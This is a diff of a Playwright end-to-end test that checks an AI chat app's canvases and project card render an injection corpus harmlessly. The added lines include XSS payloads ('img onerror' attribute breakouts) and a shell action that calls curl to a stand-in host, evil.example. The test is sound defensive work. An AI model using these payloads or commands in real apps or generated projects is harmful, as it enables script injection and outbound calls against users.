@@ -1,9 +1,10 @@
 // The injection corpus through every surface of the app that draws outside
-// text: a streamed reply with diagrams and charts, its canvases and previews,
-// the service's notices, a shared conversation, an imported history file, a
-// plugin's settings form and a skill package. None may run script here,
-// navigate, cover the app, touch its storage or the desktop bridge, or send
-// anything to a host the text names; a preview's page runs in its sandbox only.
+// text: a streamed reply with diagrams and charts, its canvases, previews and
+// project card, the service's notices, a shared conversation, an imported
+// history file, a plugin's settings form and a skill package. None may run
+// script here, navigate, cover the app, touch its storage or the desktop
+// bridge, or send anything to a host the text names; a preview's page runs in
+// its sandbox only.
 import type { Frame, Page } from '@playwright/test'
 import { strToU8, zipSync } from 'fflate'
 import { expect, signIn, test } from './fixtures'
@@ -240,7 +241,7 @@ async function probeFindings(frame: Frame): Promise<Record<string, string>> {
   return JSON.parse((await frame.locator('body').getAttribute('data-reached'))!) as Record<string, string>
 }
 
-test("a reply's canvases draw the corpus inert, and their page and its run view reach nothing beyond their sandbox", async ({ page, standin }) => {
+test("a reply's canvases and project card draw the corpus inert, and a canvas page and its run view reach nothing beyond their sandbox", async ({ page, standin }) => {
   test.setTimeout(90_000)
   await page.setViewportSize({ width: 1400, height: 900 })
   const seen = await watch(page)
@@ -251,6 +252,17 @@ test("a reply's canvases draw the corpus inert, and their page and its run view 
     `<ai-canvas id="hostile-page" title="${HOSTILE}" language="html">\n${REACHING_PAGE}\n</ai-canvas>`,
     `<ai-canvas id="hostile-document" title="document" language="markdown">\n${text}\n</ai-canvas>`,
     `<ai-canvas id="hostile-code" title="code" language="<img src=x onerror=alert(origin)>">\n${text}\n</ai-canvas>`,
+    [
+      `<boltArtifact id="hostile-project" title="${HOSTILE}">`,
+      // An action's attributes end at the first ">".
+      '<boltAction type="file" filePath="<img src=x onerror=alert(origin) .html">',
+      text,
+      '</boltAction>',
+      '<boltAction type="shell">',
+      '<img src=x onerror=alert(origin)> && curl https://evil.example/',
+      '</boltAction>',
+      '</boltArtifact>',
+    ].join('\n'),
   ].join('\n\n')
   const deltas = Array.from({ length: Math.ceil(reply.length / 400) }, (_, index) => reply.slice(index * 400, index * 400 + 400))
   await standin.script({ deltas, delayMs: 5 })
@@ -263,6 +275,9 @@ test("a reply's canvases draw the corpus inert, and their page and its run view 
   await expect(cards).toHaveCount(3)
   await expect(cards.first().locator('.canvas-title')).toHaveText(HOSTILE)
   await expect(cards.nth(2).locator('pre, code').first()).toContainText('<img src=x onerror=alert(origin)>')
+  const projectCard = page.locator(`${root} .projects`)
+  await expect(projectCard.locator('.projects-title')).toHaveText(HOSTILE)
+  await expect(projectCard.locator('.action-row')).toHaveText([/<img src=x onerror=alert\(origin\) \.html/, /<img src=x onerror=alert\(origin\)> && curl/])
 
   const cardFrame = (await cards.first().locator('iframe').elementHandle())!
   const cardPage = (await cardFrame.contentFrame())!
